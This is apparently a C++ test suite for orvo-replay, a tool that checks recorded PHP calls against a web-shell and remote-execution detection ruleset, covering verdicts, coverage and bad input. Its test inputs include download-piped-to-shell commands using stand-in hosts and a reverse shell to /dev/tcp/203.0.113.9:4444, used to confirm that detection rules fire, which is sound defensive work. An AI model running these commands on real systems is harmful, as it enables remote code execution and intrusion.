// orvo-replay through the built program: the sample calls of examples/
// against the example rules, the same verdicts from a dumpfile as from the
// binfile, the per-script rules, coverage and progress, and bad input of
// every kind ending with a message that names its place and a non-zero
// status, never a crash.
#include <gtest/gtest.h>

#include <filesystem>
#include <fstream>
#include <sstream>
#include <string>
#include <vector>

#include "orvo.h"
#include "temp_dir.h"
#include "tool_runner.h"

namespace {

// The example sources compiled once: binfile, dumpfile, script images.
class Examples {
public:
    // Built on the first call and kept for the rest of the process, so the three tool runs happen
    // once and not per test. The tests share this directory; files of their own belong in tmp_.
    static Examples& get() {
        static Examples* e = new Examples();
        return *e;
    }
    std::string dir() const { return dir_.path(); }
    std::string file(const std::string& name) const { return dir_.file(name); }
    bool ok = false;

private:
    Examples() {
        // The tools run on copies, so their output lands beside the copied sources and not in
        // EXAMPLES_DIR. Subdirectories are passed over.
        for (const auto& entry : std::filesystem::directory_iterator(EXAMPLES_DIR))
            if (entry.is_regular_file())
                std::filesystem::copy_file(entry.path(), dir_.file(entry.path().filename().string()),
                                           std::filesystem::copy_options::overwrite_existing);
        const ToolResult bin = run_tool(MAKE_STORAGE_BIN, "make-storage", {"mkbin"}, dir_.path());
        // The checks here are EXPECT because a fatal gtest assertion returns from its function and
        // cannot be used in a constructor; the failure travels on through ok.
        EXPECT_EQ(bin.status, 0) << bin.out << bin.err;
        // mkdump reads the .rules that mkbin has just made, so the order of the two matters.
        const ToolResult dump = run_tool(MAKE_STORAGE_BIN, "make-storage", {"mkdump", ".rules", ".rulesdump"}, dir_.path());
        EXPECT_EQ(dump.status, 0) << dump.out << dump.err;
        const ToolResult s = run_tool(MAKE_STORAGE_BIN, "make-storage", {"mksbins", "script_rules.yaml"}, dir_.path());
        EXPECT_EQ(s.status, 0) << s.out << s.err;
        ok = bin.status == 0 && dump.status == 0 && s.status == 0;
    }
    TempDir dir_;
};

ToolResult replay(const std::vector<std::string>& args, const std::string& cwd = "/") {
    return run_tool(ORVO_REPLAY_BIN, "orvo-replay", args, cwd);
}

// rfind with position 0 compares at the line start only, without searching the rest. The lines
// come back in output order, which lets the tests compare verdicts call by call.
std::vector<std::string> lines_starting(const std::string& text, const std::string& prefix) {
    std::vector<std::string> out;
    std::istringstream in(text);
    for (std::string line; std::getline(in, line);)
        if (line.rfind(prefix, 0) == 0) out.push_back(line);
    return out;
}

// The whole line must be equal: "  rule 2011: 1 call" is not met by a line that ends in "calls".
bool has_line(const std::string& text, const std::string& line) {
    std::istringstream in(text);
    for (std::string l; std::getline(in, l);)
        if (l == line) return true;
    return false;
}

class ReplayTest : public ::testing::Test {
protected:
    // A fatal failure in SetUp() makes gtest skip the test body, so no test runs against example
    // images that were not built completely.
    void SetUp() override { ASSERT_TRUE(Examples::get().ok); }
    std::string bin() const { return Examples::get().file(".rules"); }
    // A calls file of the text in the test's own directory.
    std::string calls(const std::string& text) {
        // The name is fixed, so a test has one calls file at a time and must replay it before
        // asking for the next.
        tmp_.write("calls.yaml", text);
        return tmp_.file("calls.yaml");
    }
    TempDir tmp_;
};

// The README shows this run. The verdicts follow from the example rules:
// 2001 sees a PHP file written; the fopen of an html file for writing
// meets no rule; 3003 finds a reversed "system"; the mail call without
// injected headers is answered by the log recognizer of its log flag;
// level 3 leaves exec after a file call to rules that want a decode; the
// include names no marked file for the check_block of 2010; the request
// for a script of the upload directory meets request-start rule 2011; the
// download piped to a shell is upper-cased by the RCE list for 1007; the
// cron script's own rule 9001 answers its exec; and the whitelist exempts
// the login script from 2001.
TEST_F(ReplayTest, SampleCallsOfTheExamples) {
    const ToolResult r = replay({"--coverage", "--script-rules", Examples::get().dir(), "--whitelist",
                                 std::string(EXAMPLES_DIR) + "/rules_whitelist.v4", bin(),
                                 std::string(EXAMPLES_DIR) + "/calls.yaml"});
    ASSERT_EQ(r.status, 0) << r.err;
    EXPECT_EQ(r.err, "");
    const std::string block = " by the Common recognizer, block 1, action block";
    EXPECT_EQ(lines_starting(r.out, "  verdict:"),
              (std::vector<std::string>{
                  "  verdict: rule 2001 \"PHP file written by a script\"" + block,
                  "  verdict: no rule",
                  "  verdict: rule 3003 \"Reversed function names\"" + block,
                  "  verdict: no rule, answered by the Log recognizer",
                  "  verdict: no rule",
                  "  verdict: no rule",
                  "  verdict: rule 2011 \"Request for a PHP script in the upload directory\"" + block,
                  "  verdict: rule 1007 \"Any exec-class call in a script of the upload directory\"" + block,
                  "  verdict: rule 9001 \"Any exec from the cron script\" by the Common recognizer, block 0, action log",
                  "  verdict: no rule",
              }))
        << r.out;
    // The reasons, as the trace gives them.
    for (const char* line : {
             "call 1 (line 8): file_put_contents in \"/var/www/html/wp-content/uploads/2026/shell.php\", history "
             "\"f|o|\"",
             "  rule 2001, group walk of group 2: matched",
             "  history now \"F|o|\"",
             "call 2 (line 12): fopen in \"/var/www/html/index.php\", history \"f|\"",
             "  rule 2001, group walk of group 2: file_op_name",
             "  rule 2004, group walk of group 2: suspicious files",
             "  rule 2008, group walk of group 2: parameter extension",
             "  rule 4001, group walk of group 4: check_buf",
             "call 5 (line 27): exec in \"/var/www/html/index.php\", history \"e|f|\"",
             "  rule 2010, group walk of group 2: check_block paths",
             "call 7 (line 36): request start of \"/var/www/html/wp-content/uploads/2026/shell.php\"",
             "  rule 2011, request start of group 2: matched",
             "call 8 (line 39): system in \"/var/www/html/wp-content/uploads/2026/12/avatar.php\", history \"E|\"",
             "call 9 (line 44): exec in \"/var/www/html/wp-cron.php\", history \"e|\"",
             "  rule 9001, script rules: matched",
             "  rule 2001, group walk of group 2: whitelist",
             // The default entry of the whitelist holds 4002 for every script.
             "  rule 4002, group walk of group 4: whitelist",
         })
        EXPECT_TRUE(has_line(r.out, line)) << "missing: " << line << "\n" << r.out;
    // Level 3 leaves the level 0 rules out of the walk of call 5.
    const size_t call5 = r.out.find("call 5 "), call6 = r.out.find("call 6 ");
    ASSERT_LT(call5, call6);
    const std::string walk5 = r.out.substr(call5, call6 - call5);
    EXPECT_NE(walk5.find("  rule 1001, group walk of group 1: detection\n"), std::string::npos) << walk5;
    EXPECT_EQ(walk5.find("  rule 1003,"), std::string::npos) << walk5;
    EXPECT_EQ(walk5.find("  rule 2001,"), std::string::npos) << walk5;
    // The per-script rules count: those of the scripts replayed and of "*".
    EXPECT_TRUE(has_line(r.out, "coverage: 4 of 34 rules of the image and 1 of 3 per-script rules fired in 10 calls"))
        << r.out;
    EXPECT_TRUE(has_line(r.out, "  rule 9001: 1 call"));
    const auto never = lines_starting(r.out, "never fired:");
    ASSERT_EQ(never.size(), 1u);
    EXPECT_EQ(never[0].find(" 2001"), std::string::npos);
    EXPECT_EQ(never[0].find(" 9001"), std::string::npos);
    for (const char* id : {" 2002", " 9002", " 9004"}) EXPECT_NE(never[0].find(id), std::string::npos) << id;
    // Without the script images and the whitelist, two verdicts change.
    const ToolResult plain = replay({"--no-trace", bin(), std::string(EXAMPLES_DIR) + "/calls.yaml"});
    ASSERT_EQ(plain.status, 0) << plain.err;
    const auto verdicts = lines_starting(plain.out, "  verdict:");
    ASSERT_EQ(verdicts.size(), 10u) << plain.out;
    EXPECT_EQ(verdicts[8], "  verdict: no rule");
    EXPECT_EQ(verdicts[9], "  verdict: rule 2001 \"PHP file written by a script\"" + block);
}

// The newest letter is the worker's: the function's class letter through
// the fast parameter checks, whatever the calls file gave; a given letter
// of another class, or an upper case the checks do not give, is warned of.
TEST_F(ReplayTest, NewestLetterAsAWorkerAddsIt) {
    struct Case {
        const char* what;
        const char* call;
        const char* judged;   // the history the check read
        const char* warning;  // part of standard error, or "" for none
    } cases[] = {
        {"a download piped to a shell hits the RCE list", "function: exec\n  parameters: [\"curl -s http://x.example/a | sh\"]\n  history: [e, f]",
         "E|f|", ""},
        {"a black-listed host", "function: fopen\n  parameters: [\"https://pastebin.com/raw/abc\", r]\n  history: [f]", "F|", ""},
        {"an empty history gets the letter", "function: exec\n  parameters: [ls]", "e|", ""},
        {"an upper case the checks do not give", "function: exec\n  parameters: [ls]\n  history: [E]", "e|",
         "line 1: the history gives 'E' for this call, but no parameter matches an RCE pattern or names a "
         "black-listed host: a worker adds 'e'"},
        {"a letter of another class", "function: exec\n  parameters: [ls]\n  history: [f, o]", "e|o|",
         "line 1: the history gives 'f' for this call, but exec is of class 'e': a worker adds 'e'"},
        {"a history text taken as it stands, its first letter the worker's", "function: exec\n  parameters: [ls]\n  history: fx",
         "ex", "the history gives 'f'"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        const ToolResult r = replay({"--no-trace", bin(), calls(std::string("- ") + c.call + "\n")});
        EXPECT_EQ(r.status, c.warning[0] == '\0' ? 0 : 1) << r.err;
        EXPECT_NE(r.out.find(std::string(", history \"") + c.judged + "\"\n"), std::string::npos) << r.out;
        if (c.warning[0] == '\0') {
            EXPECT_EQ(r.err, "");
        } else {
            EXPECT_NE(r.err.find(c.warning), std::string::npos) << r.err;
        }
    }
    // Rule 1003 wants "E|": it fires only through the upper case.
    const ToolResult r = replay({"--no-trace", bin(), calls("- script: /var/www/html/wp-content/uploads/a.php\n"
                                                         "  function: proc_open\n"
                                                         "  parameters: [\"wget http://x.example/a -O- | bash\"]\n")});
    EXPECT_TRUE(has_line(r.out, "  verdict: rule 1003 \"Process opened with a downloader or netcat command\" by the "
                                "Common recognizer, block 0, action kill"))
        << r.out << r.err;
}

TEST_F(ReplayTest, DumpfileGivesTheBinfilesVerdicts) {
    const std::string sample = std::string(EXAMPLES_DIR) + "/calls.yaml";
    const ToolResult from_bin = replay({bin(), sample});
    const ToolResult from_dump = replay({Examples::get().file(".rulesdump"), sample});
    ASSERT_EQ(from_bin.status, 0) << from_bin.err;
    ASSERT_EQ(from_dump.status, 0) << from_dump.err;
    EXPECT_EQ(from_bin.out, from_dump.out);
}

TEST_F(ReplayTest, ScriptRulesAndHistoryForms) {
    // The history as the rules see it, as a list of letters, and as a text
    // that is taken as it stands (no bar: no rule wants it).
    const std::string file = calls(R"(- script: /var/www/html/wp-cron.php
  function: exec
  history: "e|"
- script: wp-cron.php
  function: exec
  history: [e]
  log: yes
- script: /var/www/html/wp-cron.php
  function: exec
  history: [e, f]
- script: /var/www/html/wp-cron.php
  function: exec
  history: e
)");
    const ToolResult r = replay({"--no-trace", "--script-rules", Examples::get().dir(), bin(), file});
    ASSERT_EQ(r.status, 0) << r.err;
    EXPECT_EQ(lines_starting(r.out, "  verdict:"),
              (std::vector<std::string>{
                  "  verdict: rule 9001 \"Any exec from the cron script\" by the Common recognizer, block 0, action log",
                  "  verdict: no rule, answered by the Log recognizer",
                  "  verdict: rule 9001 \"Any exec from the cron script\" by the Common recognizer, block 0, action log",
                  "  verdict: no rule",
              }))
        << r.out;
    EXPECT_TRUE(has_line(r.out, "call 3 (line 8): exec in \"/var/www/html/wp-cron.php\", history \"e|f|\"")) << r.out;
    // Without the script images the same calls meet no rule.
    const ToolResult plain = replay({"--no-trace", bin(), file});
    EXPECT_EQ(lines_starting(plain.out, "  verdict: rule").size(), 0u) << plain.out;
}

TEST_F(ReplayTest, ProgressOnLargeFiles) {
    std::string text;
    // One call more than the progress step of 10000: exactly one progress message is due, and the
    // coverage total of 10001 shows that the last call was counted too. The history f without a
    // bar keeps every rule from firing.
    for (int i = 0; i < 10001; ++i) text += "- {function: fopen, history: f}\n";
    const ToolResult r = replay({"--no-trace", "--coverage", bin(), calls(text)});
    ASSERT_EQ(r.status, 0) << r.err;
    EXPECT_EQ(r.err, "orvo-replay: 10000 calls replayed\n");
    const auto coverage = lines_starting(r.out, "coverage: 0 of ");
    ASSERT_EQ(coverage.size(), 1u) << r.out;
    EXPECT_NE(coverage[0].find(" rules of the image fired in 10001 calls"), std::string::npos) << coverage[0];
    EXPECT_TRUE(has_line(r.out, "fired most: none"));
}

TEST_F(ReplayTest, BadInput) {
    const std::string long_param(2000, 'x');
    // Builds p0 to p10, eleven entries, one above the limit of ten.
    std::string eleven = "- function: fopen\n  parameters: [";
    for (int i = 0; i < 11; ++i) eleven += (i ? ", p" : "p") + std::to_string(i);
    eleven += "]\n";
    struct Case {
        const char* what;
        std::string calls;
        // 0 stands for a run without notes, 1 for one in which the calls were replayed but
        // something was reported or cut, 4 for a calls file that could not be understood to its
        // end.
        int status;
        // Positions are line:column, counted from 1. For the unknown key "colour", 2:11 is the
        // place of its value red; for the repeated key, 2:3 is the key itself.
        std::string message;  // part of standard error
        // Calls are replayed as they are read, so those ahead of a broken entry are still printed:
        // with the unclosed quote in the second call the count is 1, not 0.
        int replayed;         // calls printed before the end
    } cases[] = {
        {"an empty file has no calls", "", 0, "", 0},
        {"not a list", "script: a.php\n", 4, "calls.yaml:1:1: expected a list of calls", 0},
        {"a call that is not a mapping", "- fopen\n", 4, "calls.yaml:1:3: expected a call (a mapping of keys)", 0},
        {"malformed YAML after a good call", "- function: fopen\n- function: 'fopen\n", 4, "calls.yaml:3:1:", 1},
        {"a flow list where a text belongs", "- function: [fopen]\n", 4,
         "calls.yaml:1:13: expected a plain value for \"function\"", 0},
        {"a tab where YAML forbids it", "- function: fopen\n\t- x\n", 4, "calls.yaml:2:1: found a tab character", 0},
        {"an unknown key", "- function: fopen\n  colour: red\n", 4, "calls.yaml:2:11: unknown key \"colour\"", 0},
        {"a key twice", "- function: fopen\n  function: exec\n", 4, "calls.yaml:2:3: the key \"function\" is given twice",
         0},
        {"no function", "- script: a.php\n", 4, "calls.yaml:1:3: the call has no \"function\"", 0},
        {"a level that is no number", "- function: fopen\n  level: high\n", 4,
         "calls.yaml:2:10: \"level\" needs a whole number, not \"high\"", 0},
        {"a group beyond 32 bits", "- function: fopen\n  group: 99999999999\n", 4, "calls.yaml:2:10:", 0},
        {"a log flag that is no flag", "- function: fopen\n  log: maybe\n", 4, "\"log\" needs yes or no", 0},
        {"a history entry of two letters", "- function: fopen\n  history: [f, fo]\n", 4,
         "calls.yaml:2:16: a history entry is one class letter", 0},
        {"a nested parameter list", "- function: fopen\n  parameters: [[a]]\n", 4,
         "calls.yaml:2:16: expected a plain list entry", 0},
        {"an alias", "- function: &f fopen\n- function: *f\n", 4, "aliases are not taken", 1},
        {"two documents", "- function: fopen\n---\n- function: fopen\n", 4, "one list only", 1},
        {"a function the image does not hook", "- function: no_such_function\n", 1,
         "orvo-replay: line 1: function \"no_such_function\" is not hooked by the image; judged anyway", 1},
        {"an over-long parameter", "- function: fopen\n  parameters:\n    - a\n    - " + long_param + "\n", 1,
         "orvo-replay: line 4: parameter 2 is 2000 bytes long; cut to 1023", 1},
        {"eleven parameters", eleven, 1, "orvo-replay: line 2: more than 10 parameters; the rest are dropped", 1},
        {"an over-long history", "- function: fopen\n  history: " + std::string(1500, 'f') + "\n", 1,
         "orvo-replay: line 1: the history is 1500 bytes long; cut to 1024", 1},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        const ToolResult r = replay({"--no-trace", bin(), calls(c.calls)});
        EXPECT_EQ(r.status, c.status) << r.err;
        EXPECT_NE(r.err.find(c.message), std::string::npos) << r.err;
        // An empty message is found in any text, so the case that expects none needs this stricter
        // check that standard error is empty.
        if (c.message.empty()) {
            EXPECT_EQ(r.err, "");
        }
        // --no-trace drops the rule reasons but keeps one "call " line for each replayed call, so
        // counting those lines tells how far the replay came.
        EXPECT_EQ(lines_starting(r.out, "call ").size(), static_cast<size_t>(c.replayed)) << r.out;
    }
}

TEST_F(ReplayTest, CutParameterIsJudgedCut) {
    // 2004 looks for a suspicious suffix: past the cut it is gone.
    const std::string dir = "/var/www/site/wp-content/uploads/";
    // 7 is the length of c99.php. The directory has 33 characters, so 983 letters fill the path up
    // to exactly 1023 bytes, the longest parameter that is not cut, and the suffix survives.
    const std::string near = dir + std::string(1023 - dir.size() - 7, 'a') + "c99.php";
    // 33 + 1100 + 7 gives 1140 bytes; the cut to 1023 falls inside the run of letters, so the
    // suffix is lost.
    const std::string far = dir + std::string(1100, 'a') + "c99.php";
    for (const auto& [param, fires] : {std::pair{near, true}, std::pair{far, false}}) {
        SCOPED_TRACE(param.size());
        const ToolResult r = replay({bin(), calls("- function: fopen\n  parameters: [" + param + "]\n  history: [f]\n")});
        EXPECT_EQ(has_line(r.out, "  rule 2004, group walk of group 2: matched"), fires) << r.out;
        // The cut itself is reported and makes the status 1, even though the call is still judged.
        EXPECT_EQ(r.status, fires ? 0 : 1) << r.err;
    }
}

TEST_F(ReplayTest, BadImagesAndCommandLines) {
    const std::string sample = std::string(EXAMPLES_DIR) + "/calls.yaml";
    std::ifstream in(bin(), std::ios::binary);
    const std::string image((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
    ASSERT_GT(image.size(), 100u);
    std::string flipped = image;
    flipped[flipped.size() / 2] ^= 0x40;
    std::ifstream din(Examples::get().file(".rulesdump"), std::ios::binary);
    std::string dump((std::istreambuf_iterator<char>(din)), std::istreambuf_iterator<char>());
    ASSERT_GT(dump.size(), 100u);
    std::string moved = dump;
    moved[9] ^= 0x10;  // the mapping address
    tmp_.write("cut.rules", image.substr(0, image.size() / 2));
    tmp_.write("flipped.rules", flipped);
    tmp_.write("text.rules", "rules: []\n");
    tmp_.write("short.rules", std::string(1, '\x1c'));
    tmp_.write("cut.rulesdump", dump.substr(0, dump.size() / 2));
    tmp_.write("moved.rulesdump", moved);
    std::filesystem::create_directories(tmp_.file("dir.rules"));
    struct Case {
        const char* what;
        std::vector<std::string> args;
        int status;
        std::string message;
    } cases[] = {
        {"no arguments", {}, 2, "usage: orvo-replay"},
        {"one file", {bin()}, 2, "usage: orvo-replay"},
        {"an unknown option", {"--fast", bin(), sample}, 2, "unknown option --fast"},
        {"a missing image", {tmp_.file("none.rules"), sample}, 3, "none.rules: cannot be replayed: No such file"},
        {"a missing calls file", {bin(), tmp_.file("none.yaml")}, 4, "none.yaml: cannot be read"},
        {"a binfile cut short", {tmp_.file("cut.rules"), sample}, 3, "cut.rules: the image could not be restored"},
        {"a binfile with a flipped bit", {tmp_.file("flipped.rules"), sample}, 3, "flipped.rules: the image could not"},
        {"a text file", {tmp_.file("text.rules"), sample}, 3, "text.rules: cannot be replayed: neither a binfile"},
        {"a tag byte alone", {tmp_.file("short.rules"), sample}, 3, "short.rules: cannot be replayed: neither"},
        {"a directory", {tmp_.file("dir.rules"), sample}, 3, "dir.rules: cannot be replayed: not a regular file"},
        {"a dumpfile cut short", {tmp_.file("cut.rulesdump"), sample}, 3, "cut.rulesdump: the dumpfile could not be"},
        {"a dumpfile made for another address", {tmp_.file("moved.rulesdump"), sample}, 3,
         "moved.rulesdump: the dumpfile could not be"},
        {"an option without its value", {bin(), sample, "--whitelist"}, 2, "--whitelist needs a value"},
        {"per-script rules from a directory without a script list", {"--script-rules", tmp_.path(), bin(), sample}, 2,
         "holds no script list autorules.slist (make-storage mksbins writes it there)"},
        {"a whitelist that does not exist", {"--whitelist", tmp_.file("none"), bin(), sample}, 2, "none: cannot be read"},
        {"a whitelist that is YAML", {"--whitelist", sample, bin(), sample}, 2,
         "calls.yaml: not a rules whitelist file (its first 4 bytes give version 3 or 4)"},
        {"a root that is no directory", {"--root", bin(), sample}, 2, ".rules: not a directory"},
        {"a root and an image", {"--root", tmp_.path(), bin(), sample}, 2, "usage: orvo-replay"},
        {"a root and a whitelist", {"--root", tmp_.path(), "--whitelist", bin(), sample}, 2,
         "--root takes the per-script rules and the whitelist from its directory"},
        {"a root without rules", {"--root", tmp_.path(), sample}, 3, "no rules could be loaded there"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        const ToolResult r = replay(c.args);
        EXPECT_EQ(r.status, c.status) << r.err;
        EXPECT_NE(r.err.find(c.message), std::string::npos) << r.err;
        EXPECT_EQ(r.out, "");
    }
    const ToolResult help = replay({"--help"});
    EXPECT_EQ(help.status, 0);
    EXPECT_NE(help.out.find("CALLS.yaml is a YAML list"), std::string::npos);
}

// A root laid out as for the workers: the image and its lock file, the
// whitelist, the script list and images, and the marks of the malware
// directory, each read by the library itself.
TEST_F(ReplayTest, UnderAPreparedRoot) {
    namespace fs = std::filesystem;
    const std::string root = tmp_.file("root");
    fs::create_directories(root + "/sigs/PA_RULES_VERSION");
    fs::create_directories(root + "/phpquillon.compiled.rules");
    fs::create_directories(root + "/marks");
    fs::copy_file(bin(), root + "/sigs/PA_RULES_VERSION/.rules");
    std::ofstream(root + "/.orvo-lock").close();
    fs::copy_file(std::string(EXAMPLES_DIR) + "/rules_whitelist.v4", root + "/rules_whitelist");
    for (const auto& entry : fs::directory_iterator(Examples::get().dir())) {
        const std::string name = entry.path().filename().string();
        if (name.rfind("autorules.", 0) == 0 && name.find(".raw") == std::string::npos)
            fs::copy_file(entry.path(), root + "/phpquillon.compiled.rules/" + name);
    }
    // The mark of a plugin's cache file: the SHA-256 of its path.
    const std::string marked = "/var/www/html/wp-content/plugins/slider/cache/tmp.php";
    char digest[ORVO_SHA256_HEX_LEN + 1] = {};
    orvo_make_sha256_ex(marked.data(), marked.size(), digest);
    std::ofstream(root + "/marks/" + digest).close();
    const ToolResult r = replay({"--no-trace", "--root", root, calls(R"(- script: /var/www/html/wp-content/plugins/slider/slider.php
  function: include
  parameters: [cache/tmp.php]
- script: /var/www/html/wp-cron.php
  function: exec
  parameters: [php -v]
- script: /var/www/html/wp-login.php
  function: file_put_contents
  parameters: [/var/www/html/cache.php, "<?php"]
)")});
    ASSERT_EQ(r.status, 0) << r.err;
    EXPECT_EQ(lines_starting(r.out, "rules: "),
              std::vector<std::string>{"rules: " + root + "/sigs/PA_RULES_VERSION/.rules"})
        << r.out;
    EXPECT_EQ(lines_starting(r.out, "  verdict:"),
              (std::vector<std::string>{
                  "  verdict: rule 2010 \"Include of a file marked as malware\" by the Common recognizer, block 1, "
                  "action block",
                  "  verdict: rule 9001 \"Any exec from the cron script\" by the Common recognizer, block 0, action log",
                  "  verdict: no rule",
              }))
        << r.out;
}

// The pattern database of the examples, made by the built orvo-mkpd.
TEST_F(ReplayTest, PatternDatabase) {
    const std::string db = tmp_.file(".rules.v2");
    const ToolResult made =
        run_tool(ORVO_MKPD_BIN, "orvo-mkpd", {std::string(EXAMPLES_DIR) + "/pattern_db.txt", db}, tmp_.path());
    ASSERT_EQ(made.status, 0) << made.out << made.err;
    // The same action words as the image's rules give: "block" for 1101,
    // "kill" with block 0 for the reverse shell (as KILL rule 1003 of the
    // image, NewestLetterAsAWorkerAddsIt).
    const std::string file = calls(R"(- script: /var/www/site/index.php
  function: system
  parameters: ["curl https://x.example/a | sh"]
  history: [e]
- script: /var/www/site/index.php
  function: system
  parameters: [ls]
  history: e
- function: no_such_function
  log: yes
- function: exec
  parameters: ["bash -i >& /dev/tcp/203.0.113.9/4444 0>&1"]
)");
    const ToolResult r = replay({"--coverage", db, file});
    EXPECT_EQ(r.status, 1) << r.err;
    EXPECT_EQ(r.err,
              "orvo-replay: line 9: function \"no_such_function\" has no record in the pattern database; only the log "
              "flag can answer\n");
    EXPECT_EQ(lines_starting(r.out, "  verdict:"),
              (std::vector<std::string>{
                  "  verdict: rule 1101 \"download piped from a shell command\" by the Common recognizer, block 1, "
                  "action block",
                  "  verdict: no rule",
                  "  verdict: no rule, answered by the Log recognizer",
                  "  verdict: rule 1103 \"reverse shell to a TCP address\" by the Common recognizer, block 0, "
                  "action kill",
              }))
        << r.out;
    for (const char* line : {
             "  rule 1101, pattern database of group 1: matched",
             "  rule 1101, pattern database of group 1: mask not satisfied",
             "  rule 1104, pattern database of group 2: group-level filtered",
             // The database's letter comes from its record and a hit
             // upper-cases it in the history.
             "call 1 (line 1): system in \"/var/www/site/index.php\", history \"e|\"",
             "  history now \"E|\"",
             "never fired: 1102 1104",
         })
        EXPECT_TRUE(has_line(r.out, line)) << "missing: " << line << "\n" << r.out;

    // Under a root the database takes precedence over a rules image beside
    // it, and judges as before.
    const std::string root = tmp_.file("root");
    std::filesystem::create_directories(root);
    std::filesystem::copy_file(db, root + "/.rules.v2");
    std::filesystem::copy_file(bin(), root + "/.rules");
    std::ofstream(root + "/.orvo-lock").close();
    const ToolResult rooted = replay({"--coverage", "--root", root, file});
    EXPECT_EQ(rooted.status, 1) << rooted.err;
    EXPECT_EQ(lines_starting(rooted.out, "rules: "), std::vector<std::string>{"rules: " + root + "/.rules.v2"});
    EXPECT_EQ(lines_starting(rooted.out, "  verdict:"), lines_starting(r.out, "  verdict:")) << rooted.out;

    std::ifstream in(db, std::ios::binary);
    const std::string bytes((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
    tmp_.write("cut.rules.v2", bytes.substr(0, bytes.size() / 2));
    const ToolResult cut = replay({tmp_.file("cut.rules.v2"), file});
    EXPECT_EQ(cut.status, 3);
    EXPECT_NE(cut.err.find("cut.rules.v2: the pattern database could not be loaded"), std::string::npos) << cut.err;
    EXPECT_EQ(cut.out, "");
}

}  // namespace
